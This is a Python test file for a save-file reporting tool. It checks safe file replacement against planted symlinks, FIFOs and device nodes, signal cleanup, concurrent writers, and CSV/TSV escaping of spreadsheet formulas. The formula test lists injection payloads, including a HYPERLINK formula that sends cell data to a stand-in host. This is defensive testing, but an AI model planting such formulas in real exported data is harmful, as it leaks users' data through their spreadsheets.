"""The files that `report` and `watch --report` write, against whoever else can write to their
directory: no link or FIFO found there is followed, only an absent or regular file that is none of
the inputs is replaced, its permission bits are kept, no temporary file outlives a run, and a
reader never sees a torn page however many writers there are. Also the cells of tables, which no
spreadsheet may run as formulas.

The file-replacement cases run under Wine as well (scripts/windows.sh --test); those that need
POSIX signals, permission bits or device nodes are skipped there."""

import csv
import datetime
import io
import os
import shutil
import signal
import stat
import subprocess
import threading
import time
from pathlib import Path

import pytest

import foxhole_save as fs

REPOSITORY = Path(__file__).resolve().parents[2]
SAMPLE = REPOSITORY / "examples" / "sample.sav"
CATALOG = REPOSITORY / "examples" / "catalog.json"
UNDER_WINE = bool(os.environ.get("STOCKRILL_WINDOWS_EXE"))
posix_only = pytest.mark.skipif(UNDER_WINE, reason="POSIX signals, modes and devices")
TEMPORARY_PREFIX = ".stockrill-"


def run(command, *args, timeout=60):
    return subprocess.run([*command, *args], capture_output=True, stdin=subprocess.DEVNULL,
                          timeout=timeout)


def is_whole_page(page: bytes) -> bool:
    return page.startswith(b"<!doctype html>") and page.rstrip().endswith(b"</html>")


def temporary_files(directory: Path) -> list:
    return [p.name for p in directory.iterdir() if p.name.startswith(TEMPORARY_PREFIX)]


@pytest.fixture
def inputs(tmp_path):
    """A save and a catalogue of the test's own, which no run may change."""
    save = tmp_path / "s.sav"
    catalog = tmp_path / "catalog.json"
    shutil.copyfile(SAMPLE, save)
    shutil.copyfile(CATALOG, catalog)
    return save, catalog


@pytest.mark.parametrize("plant", ["symlink", "fifo"])
def test_a_file_planted_where_the_temporary_file_once_was_is_left_alone(
        stockrill_command, tmp_path, inputs, plant):
    save, _ = inputs
    victim = tmp_path / "victim.txt"
    victim.write_bytes(b"precious")
    planted = tmp_path / "page.html.tmp"
    if plant == "symlink":
        planted.symlink_to(victim)
    else:
        os.mkfifo(planted)
    result = run(stockrill_command, "report", "-o", str(tmp_path / "page.html"), str(save),
                 timeout=30)
    assert result.returncode == 0, result.stderr
    assert victim.read_bytes() == b"precious"
    assert is_whole_page((tmp_path / "page.html").read_bytes())
    assert temporary_files(tmp_path) == []


def device_node(path: Path) -> Path:
    """A device node of the test's own, as /dev/null is: a build that wrote over a device must not
    take the machine's /dev/null with it."""
    try:
        os.mknod(path, 0o666 | stat.S_IFCHR, os.stat(os.devnull).st_rdev)
    except PermissionError:
        pytest.skip("no device node can be made here")
    return path


TARGETS = {
    # name: (make the target from the save, the catalogue and the directory, the reason)
    "a device": (lambda save, catalog, d: device_node(d / "null"), b"not a regular file"),
    "a directory": (lambda save, catalog, d: d, b"not a regular file"),
    "the save": (lambda save, catalog, d: save, b"the same file as the input "),
    "the catalogue": (lambda save, catalog, d: catalog, b"the same file as the input "),
    "a symlink to the save": (
        lambda save, catalog, d: (d / "link.html").symlink_to(save) or d / "link.html",
        b"the same file as the input "),
    "a hard link to the save": (
        lambda save, catalog, d: os.link(save, d / "hard.html") or d / "hard.html",
        b"the same file as the input "),
}


@pytest.mark.parametrize("target", TARGETS.values(), ids=TARGETS.keys())
def test_only_an_absent_or_regular_file_that_is_no_input_is_replaced(
        stockrill_command, tmp_path, inputs, target):
    make, reason = target
    save, catalog = inputs
    if UNDER_WINE and make is TARGETS["a device"][0]:
        pytest.skip("Windows has no device nodes")
    page = make(save, catalog, tmp_path)
    before = os.stat(page)
    result = run(stockrill_command, "report", "-o", str(page), "--catalog", str(catalog),
                 str(save))
    assert result.returncode == 1
    assert result.stderr.startswith(b"Error: Cannot write ") and reason in result.stderr, \
        result.stderr
    after = os.stat(page)
    assert (after.st_ino, after.st_mode, after.st_size) == (before.st_ino, before.st_mode,
                                                            before.st_size)
    assert save.read_bytes() == SAMPLE.read_bytes()
    assert catalog.read_bytes() == CATALOG.read_bytes()
    assert temporary_files(tmp_path) == []


@posix_only
def test_a_page_is_never_written_over_the_save_on_standard_input(stockrill_command, inputs):
    save, _ = inputs
    with open(save, "rb") as standard_input:
        result = subprocess.run([*stockrill_command, "report", "-o", str(save)],
                                stdin=standard_input, capture_output=True, timeout=60)
    assert result.returncode == 1
    assert b"the same file as the input " in result.stderr, result.stderr
    assert save.read_bytes() == SAMPLE.read_bytes()


def test_watch_never_writes_its_page_over_the_save(stockrill_command, tmp_path, inputs):
    save, _ = inputs
    process = subprocess.Popen([*stockrill_command, "watch", "--report", str(save), str(save)],
                               stdout=subprocess.PIPE, stderr=subprocess.PIPE,
                               stdin=subprocess.DEVNULL)
    # A watch that wrote its page over the save would print no error: it is ended all the same.
    ending = threading.Timer(20, process.kill)
    ending.start()
    try:
        error = process.stderr.readline()
        assert error.startswith(b"Watch error: Cannot write ") and \
            b"the same file as the input " in error, error
        assert process.stdout.readline().startswith(b"[")
    finally:
        ending.cancel()
        process.kill()
        process.communicate()
    assert save.read_bytes() == SAMPLE.read_bytes()


@posix_only
def test_the_permission_bits_of_an_existing_page_are_kept(stockrill_command, tmp_path, inputs):
    page = tmp_path / "page.html"
    page.write_bytes(b"old")
    page.chmod(0o600)
    assert run(stockrill_command, "report", "-o", str(page), str(inputs[0])).returncode == 0
    assert stat.S_IMODE(page.stat().st_mode) == 0o600
    assert is_whole_page(page.read_bytes())


def test_a_page_name_as_long_as_a_directory_allows_is_written(stockrill_command, tmp_path, inputs):
    # 255 bytes: the most a name may have on common file systems, and on Windows.
    page = tmp_path / ("p" * 250 + ".html")
    for _ in range(2):  # created, then replaced
        result = run(stockrill_command, "report", "-o", str(page), str(inputs[0]))
        assert result.returncode == 0, result.stderr
    assert is_whole_page(page.read_bytes())
    assert temporary_files(tmp_path) == []


def test_concurrent_writers_never_show_a_reader_a_torn_page(stockrill_command, tmp_path):
    # Two pages of different lengths, each written over and over by a writer of its own, while a
    # reader checks every version it opens.
    saves = [tmp_path / "small.sav", tmp_path / "large.sav"]
    saves[0].write_bytes(SAMPLE.read_bytes())
    saves[1].write_bytes(fs.generate(seed=3, map_items=200).to_bytes())
    page = tmp_path / "page.html"
    rounds = 8 if UNDER_WINE else 40
    writers_done = threading.Event()
    failures = []

    def write(save: Path):
        for _ in range(rounds):
            result = run(stockrill_command, "report", "-o", str(page), str(save))
            if result.returncode != 0:
                failures.append(result.stderr)

    writers = [threading.Thread(target=write, args=(save,)) for save in saves]
    for writer in writers:
        writer.start()
    seen = set()
    torn = []
    while not writers_done.is_set():
        writers_done.set() if not any(w.is_alive() for w in writers) else None
        try:
            text = page.read_bytes()
        except FileNotFoundError:
            continue
        if is_whole_page(text):
            seen.add(len(text))
        else:
            torn.append(len(text))
    for writer in writers:
        writer.join()
    assert failures == [] and torn == []
    assert len(seen) == 2  # both writers' pages were seen, whole
    assert temporary_files(tmp_path) == []


def large_save(directory: Path) -> Path:
    """A save whose page takes long enough to write that a signal can land in the middle."""
    save = directory / "large.sav"
    save.write_bytes(fs.generate(seed=5, map_items=3000).to_bytes())
    return save


@posix_only
@pytest.mark.parametrize("signal_number", [signal.SIGINT, signal.SIGTERM], ids=["SIGINT",
                                                                               "SIGTERM"])
def test_a_signal_during_a_write_leaves_no_temporary_file(stockrill_exe, tmp_path,
                                                          signal_number):
    save = large_save(tmp_path)
    pages = tmp_path / "pages"
    pages.mkdir()
    caught = 0
    for _ in range(20):
        process = subprocess.Popen([str(stockrill_exe), "report", "-o", str(pages / "page.html"),
                                    str(save)], stdin=subprocess.DEVNULL)
        # The moment the temporary file appears, the signal.
        deadline = time.monotonic() + 30
        while not temporary_files(pages) and process.poll() is None:
            assert time.monotonic() < deadline
        if process.poll() is None:
            process.send_signal(signal_number)
        status = process.wait(timeout=30)
        assert status in (0, -signal_number)
        caught += status == -signal_number
        assert temporary_files(pages) == []
        if caught >= 3:
            break
    assert caught >= 3, "no signal landed during a write"


FORMULAS = ['=HYPERLINK("http://example.invalid/"&A1,"Click")', "=IMPORTDATA(A1)", "+1+1", "-1+1",
            "@SUM(A1)", "\t=1", "\r=1"]


@pytest.mark.parametrize("format_name, delimiter", [("csv", ","), ("tsv", "\t")])
def test_texts_that_a_spreadsheet_would_run_are_written_as_text(stockrill_command, tmp_path,
                                                                format_name, delimiter):
    reserves = [fs.Reserve(name, fs.Stockpile(items=[("Cloth", 5)])) for name in FORMULAS]
    save = tmp_path / "formulas.sav"
    save.write_bytes(fs.build([fs.MapItem("Seaport", "=Hex", (0.5, 0.5),
                                          datetime.datetime(2025, 3, 14, 18, 42, 7),
                                          reserves=reserves)], []).to_bytes())
    result = run(stockrill_command, "parse", "--format", format_name, "--reserves", str(save))
    assert result.returncode == 0, result.stderr
    text = result.stdout.decode()
    if format_name == "csv":
        rows = list(csv.reader(io.StringIO(text, newline="")))
    else:  # a TSV text writes a tab or CR as \t or \r
        rows = [[cell.replace("\\t", "\t").replace("\\r", "\r") for cell in line.split(delimiter)]
                for line in text.split("\n")[:-1]]
    header, rows = rows[0], rows[1:]
    cells = [dict(zip(header, row)) for row in rows]
    assert sorted(cell["name"] for cell in cells) == sorted("'" + name for name in FORMULAS)
    assert {cell["hex"] for cell in cells} == {"'=Hex"}
    assert {cell["quantity"] for cell in cells} == {"5"}
